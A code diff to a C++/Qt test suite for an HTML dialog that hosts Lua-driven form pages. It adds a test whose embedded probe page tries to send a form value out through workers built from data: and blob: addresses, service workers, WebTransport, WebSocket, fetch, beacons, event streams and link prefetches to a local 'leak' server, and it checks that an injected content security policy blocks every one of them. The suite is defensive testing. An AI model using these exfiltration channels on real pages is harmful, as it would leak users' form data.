@@ -9,6 +9,7 @@
 #include "scripting/luaScriptEngine.h"
 #include "scripting/luaScriptRunner.h"
 #include "scripting/tests/ScriptDocumentDouble.h"
+#include "scripting/widgets/luaFormPagePolicy.h"
 #include "scripting/widgets/luaHTML_DialogService.h"
 #include "scripting/widgets/luaHTML_DialogWindow.h"
 #include "util/MessageBoxes.h"
@@ -335,8 +336,9 @@ private:
 // through every way a page has to a peer connection: the page's own
 // constructors, one kept aside before ours ran, those of frames made empty
 // (by script, by the parser, by markup, inside another frame, navigated to
-// about:blank, by a javascript: address) and of frames from srcdoc, data:
-// and blob:; the ports hear nothing.
+// about:blank, by a javascript: address) and of a frame from srcdoc (the
+// page's policy refuses frames from data: and blob: addresses, which then
+// report nothing); the ports hear nothing.
 TEST_F(HTMLDialog, APageReachesNoPeerThroughWebRTC)
 {
     CountingPeer peer;
@@ -426,11 +428,125 @@ TEST_F(HTMLDialog, APageReachesNoPeerThroughWebRTC)
     // node insertions still work.
     results.sort();
     EXPECT_EQ(results, (QStringList{QStringLiteral("dom:ok"), QStringLiteral("empty:absent"),
-                                    QStringLiteral("inner:absent"), QStringLiteral("inner:absent"),
                                     QStringLiteral("inner:absent"), QStringLiteral("javascript:absent"),
                                     QStringLiteral("kept:absent"), QStringLiteral("markup:absent"),
                                     QStringLiteral("nested:absent"), QStringLiteral("page:absent"),
                                     QStringLiteral("parsed:absent"), QStringLiteral("webkit:absent")}));
+}
+
+// A form page once sent its values out from a shared worker made from a
+// data: address (past the page's request interceptor, as workers do not
+// belong to the page) and over WebTransport (QUIC to a UDP port of its
+// choosing). A page may now do only what its policy lists: every kind of
+// worker, WebTransport, WebSocket, fetch, beacons, event streams and link
+// hints reach nothing, and the page still reads its own folder's files.
+TEST_F(HTMLDialog, APageStartsNoWorkerAndReachesNoNetwork)
+{
+    CountingServer server;
+    CountingPeer peer;
+    QTemporaryDir folder;
+    QByteArray page = R"html(<!DOCTYPE html><html><head><title>x</title>
+        <link rel="preconnect" href="SERVER"><link rel="prefetch" href="SERVER/leak/prefetch">
+        <link rel="stylesheet" href="SERVER/leak/style"></head><body><input id="capa" value="Aros"><script>
+        var results = {};
+        function note(name, text) { if (!(name in results) || text !== 'made') results[name] = text; }
+        var sent = 'SERVER/leak/';
+        var code = "var s = '" + sent + "'; function go(name) { fetch(s + name + '?s=Aros').then(" +
+            "function () { postMessage('reached'); }, function () {}); }" +
+            "go('worker'); onconnect = function (e) { e.ports[0].postMessage('reached'); go('sharedworker'); };";
+        function dataAddress() { return 'data:text/javascript,' + encodeURIComponent(code); }
+        function blobAddress() { return URL.createObjectURL(new Blob([code], {type: 'text/javascript'})); }
+        function heard(name) { return function (e) { note(name, String(e.data)); }; }
+        function attempt(name, make) {
+            try { make(); note(name, 'made'); } catch (e) { note(name, 'refused'); }
+        }
+        attempt('worker', function () { new Worker(dataAddress()).onmessage = heard('worker'); });
+        attempt('workerblob', function () { new Worker(blobAddress()).onmessage = heard('workerblob'); });
+        attempt('shared', function () {
+            var w = new SharedWorker(dataAddress());
+            w.port.onmessage = heard('shared');
+            w.port.start();
+        });
+        attempt('workerfile', function () { new Worker('worker.js').onmessage = heard('workerfile'); });
+        attempt('sharedfile', function () {
+            var w = new SharedWorker('worker.js');
+            w.port.onmessage = heard('sharedfile');
+            w.port.start();
+        });
+        attempt('sharedblob', function () {
+            var w = new SharedWorker(blobAddress());
+            w.port.onmessage = heard('sharedblob');
+            w.port.start();
+        });
+        attempt('service', function () {
+            navigator.serviceWorker.register('worker.js').then(function () { note('service', 'reached'); },
+                                                               function () {});
+        });
+        attempt('webtransport', function () {
+            var t = new WebTransport('https://127.0.0.1:UDP/leak?s=' + capa.value);
+            t.ready.then(function () { note('webtransport', 'reached'); }, function () {});
+        });
+        attempt('websocket', function () {
+            new WebSocket('ws://SERVERHOST/leak?s=' + capa.value).onopen = function () { note('websocket', 'reached'); };
+        });
+        attempt('fetch', function () {
+            fetch(sent + 'fetch?s=' + capa.value).then(function () { note('fetch', 'reached'); }, function () {});
+        });
+        attempt('beacon', function () { navigator.sendBeacon(sent + 'beacon', capa.value); });
+        attempt('events', function () { new EventSource(sent + 'events?s=' + capa.value); });
+        attempt('inside', function () {
+            var r = new XMLHttpRequest();
+            r.onload = function () { note('inside', 'read:' + r.responseText); };
+            r.open('GET', 'inside.txt');
+            r.send();
+        });
+        </script></body></html>)html";
+    page.replace("SERVERHOST", server.Url("").mid(7).chopped(1).toUtf8())
+        .replace("SERVER", server.Url("").chopped(1).toUtf8())
+        .replace("UDP", QByteArray::number(peer.UdpPort()));
+    const auto write = [&folder](const QString& name, const QByteArray& text) {
+        QFile file(folder.filePath(name));
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write(text);
+    };
+    write(QStringLiteral("probe.html"), page);
+    write(QStringLiteral("worker.js"), "fetch('" + server.Url("leak/service").toUtf8() + "');");
+    write(QStringLiteral("inside.txt"), "inside");
+
+    QVariantMap results;
+    WhenTheDialogShows([&](luaHTML_DialogWindow& dialog) {
+        // Workers start and QUIC retries within a few seconds.
+        QTest::qWait(4000);
+        results = Js(dialog, QStringLiteral("results")).toMap();
+        dialog.reject();
+    });
+    luaScriptRunner::RunClipboardText(ShowPageScript(folder.filePath(QStringLiteral("probe.html"))));
+    EXPECT_EQ(server.connections, 0);
+    EXPECT_EQ(peer.datagrams, 0);
+    EXPECT_EQ(peer.connections, 0);
+    for (const QString& name : {QStringLiteral("worker"), QStringLiteral("workerblob"), QStringLiteral("shared"),
+                                QStringLiteral("sharedblob"), QStringLiteral("service"), QStringLiteral("webtransport"),
+                                QStringLiteral("websocket"), QStringLiteral("fetch")})
+        EXPECT_NE(results.value(name).toString(), QStringLiteral("reached")) << name.toStdString();
+    // Workers are refused outright, not started and then starved.
+    for (const QString& name : {QStringLiteral("worker"), QStringLiteral("workerblob"), QStringLiteral("workerfile"),
+                                QStringLiteral("shared"), QStringLiteral("sharedblob"), QStringLiteral("sharedfile")})
+        EXPECT_EQ(results.value(name).toString(), QStringLiteral("refused")) << name.toStdString();
+    EXPECT_EQ(results.value(QStringLiteral("inside")).toString(), QStringLiteral("read:inside"));
+}
+
+TEST(HTMLDialogPage, ThePolicyGoesFirstAfterTheDoctype)
+{
+    using namespace dz::scripting;
+    const QString meta = QStringLiteral("<meta http-equiv=\"Content-Security-Policy\" content=\"%1\">")
+                             .arg(FormPagePolicy());
+    EXPECT_EQ(WithFormPagePolicy(QStringLiteral("<html><p>x</html>")), meta + QStringLiteral("<html><p>x</html>"));
+    EXPECT_EQ(WithFormPagePolicy(QStringLiteral("\n <!DOCTYPE html>\n<html>")),
+              QStringLiteral("\n <!DOCTYPE html>") + meta + QStringLiteral("\n<html>"));
+    EXPECT_EQ(WithFormPagePolicy(QStringLiteral("<!doctype html")), meta + QStringLiteral("<!doctype html"));
+    EXPECT_EQ(DecodeFormPage(QByteArray("<meta charset=\"utf-8\">C\xc3\xadrculos")),
+              QStringLiteral("<meta charset=\"utf-8\">Círculos"));
+    EXPECT_EQ(DecodeFormPage(QByteArray("C\xedrculos")), QStringLiteral("Círculos"));
 }
 
 TEST(HTMLDialogPage, PathsAndAddresses)
